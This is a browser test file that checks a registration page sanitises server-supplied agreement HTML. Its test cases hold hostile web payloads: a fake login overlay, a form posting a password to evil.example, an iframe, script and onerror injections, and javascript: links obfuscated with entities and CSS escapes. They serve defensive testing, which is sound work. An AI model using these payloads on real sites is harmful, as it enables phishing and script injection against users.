// Server HTML in a real browser: what a hostile agreement text may carry is drawn inert, inside
// its box, and links open outside the app.
import { beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { sandbox, useBrowser } from './support.ts'
import { API } from '../src/api/paths.ts'

const { open, allowBlockedHandlers } = useBrowser()

beforeEach(() => sandbox.reset())

/** Opens the registration agreement with the given server text. */
async function agreementWith(details: string): Promise<Page> {
  await sandbox.fault({ method: 'GET', path: API.agreement.registerProtocol, status: 200, body: { details } })
  const page = await open('pages/public/RegisterPage')
  await page.getByRole('button', { name: '《Borvani注册协议》' }).click()
  await expect.poll(() => page.locator('.rich-text').count()).toBe(1)
  await expect.poll(() => page.getByTestId('agreement-text').textContent()).toContain('协议')
  return page
}

/** What the box holds, as the browser laid it out. */
function inspect(page: Page) {
  return page.locator('.rich-text').evaluate((box) => {
    const inside = [...box.querySelectorAll('*')]
    const style = getComputedStyle(box)
    return {
      contain: style.contain,
      overflow: style.overflow,
      tags: [...new Set(inside.map((el) => el.tagName.toLowerCase()))].sort(),
      positioned: inside.filter((el) => !['static', 'relative'].includes(getComputedStyle(el).position)).length,
      raised: inside.filter((el) => getComputedStyle(el).zIndex !== 'auto').length,
      classes: inside.filter((el) => el.hasAttribute('class') || el.hasAttribute('id')).length,
      links: [...box.querySelectorAll('a')].map((a) => ({
        text: a.textContent,
        href: a.getAttribute('href'),
        target: a.getAttribute('target'),
        rel: a.getAttribute('rel'),
      })),
      inline: inside.map((el) => el.getAttribute('style')).filter(Boolean),
    }
  })
}

const FORBIDDEN_TAGS = ['button', 'form', 'iframe', 'input', 'link', 'meta', 'script', 'select', 'style', 'svg', 'textarea']

describe('the agreement text', () => {
  it.each<[string, string]>([
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">官方通知：请重新登录</div>'],
    ['an absolute and a sticky box', '<div style="position:absolute;top:0;left:0">甲</div><div style="position: sticky; top: 0">乙</div>'],
    [
      'a form that posts a password abroad',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请输入密码"><button>登录</button></form>',
    ],
    ['a position hidden by an entity', '<div style="pos&#x69;tion: fixed; top: 0; z-&#105;ndex: 9">丙</div>'],
    ['a position hidden by a CSS escape', '<div style="p\\osition: fixed; top: 0">丁</div>'],
    ['a position hidden by a comment', '<div style="position:/**/fixed; z-index:/**/9">戊</div>'],
    ['a style sheet and a frame', '<style>body{display:none} .van-toast{display:block}</style><iframe src="https://evil.example/"></iframe>'],
    ['the app’s own overlay class', '<div class="van-overlay" id="app">己</div>'],
    ['a picture that runs code', '<svg><script>window.__hit=1</script></svg><img src="https://evil.example/x.png" onerror="window.__hit=2">'],
  ])('draws %s inert and inside its box', async (_case, html) => {
    const page = await agreementWith(`<h3>协议</h3>${html}<p>协议正文</p>`)
    const box = await inspect(page)
    expect(box.contain).toContain('paint')
    expect(box.overflow).toBe('hidden')
    expect(box.tags.filter((tag) => FORBIDDEN_TAGS.includes(tag))).toEqual([])
    expect(box.positioned).toBe(0)
    expect(box.raised).toBe(0)
    expect(box.classes).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    // The app is still the app: the registration form is there and visible.
    expect(await page.getByPlaceholder('请输入手机号').isVisible()).toBe(true)
    allowBlockedHandlers()
  })

  it.each<[string, string]>([
    ['javascript:', '<a href="javascript:window.__hit=1">点我</a>'],
    ['javascript: with a tab entity', '<a href="jav&#x09;ascript:window.__hit=1">点我</a>'],
    ['javascript: as character references', '<a href="&#106;&#97;vascript:window.__hit=1">点我</a>'],
    ['JaVaScRiPt: after a blank', '<a href=" JaVaScRiPt:window.__hit=1">点我</a>'],
    ['a data: page', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
    ['an http page', '<a href="http://example.com/">点我</a>'],
    ['a page without scheme', '<a href="//evil.example/">点我</a>'],
  ])('keeps a link to %s as text that leads nowhere', async (_case, html) => {
    const page = await agreementWith(`<p>协议 ${html}</p>`)
    const url = page.url()
    expect((await inspect(page)).links).toEqual([{ text: '点我', href: null, target: null, rel: null }])
    await page.locator('.rich-text').getByText('点我').click()
    expect(page.url()).toBe(url)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'openURL'))).toEqual([])
  })

  it('opens an https link outside the app through the URL opener, apart and without an opener', async () => {
    const page = await agreementWith('<p>协议见 <a href="https://www.example.com/terms" target="_self">官网</a></p>')
    const url = page.url()
    expect((await inspect(page)).links).toEqual([{ text: '官网', href: 'https://www.example.com/terms', target: '_blank', rel: 'noopener noreferrer' }])
    await page.locator('.rich-text').getByRole('link', { name: '官网' }).click()
    expect(page.url()).toBe(url)
    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'openURL').map((call) => call.args))).toEqual([
      ['https://www.example.com/terms'],
    ])
  })

  it('keeps the type, colour and spacing of a rich text', async () => {
    const page = await agreementWith('<p style="color: rgb(200, 0, 0); text-align: center; margin-top: 4px; position: fixed">协议红字</p>')
    expect((await inspect(page)).inline).toEqual(['color: rgb(200, 0, 0); text-align: center; margin-top: 4px'])
  })
})
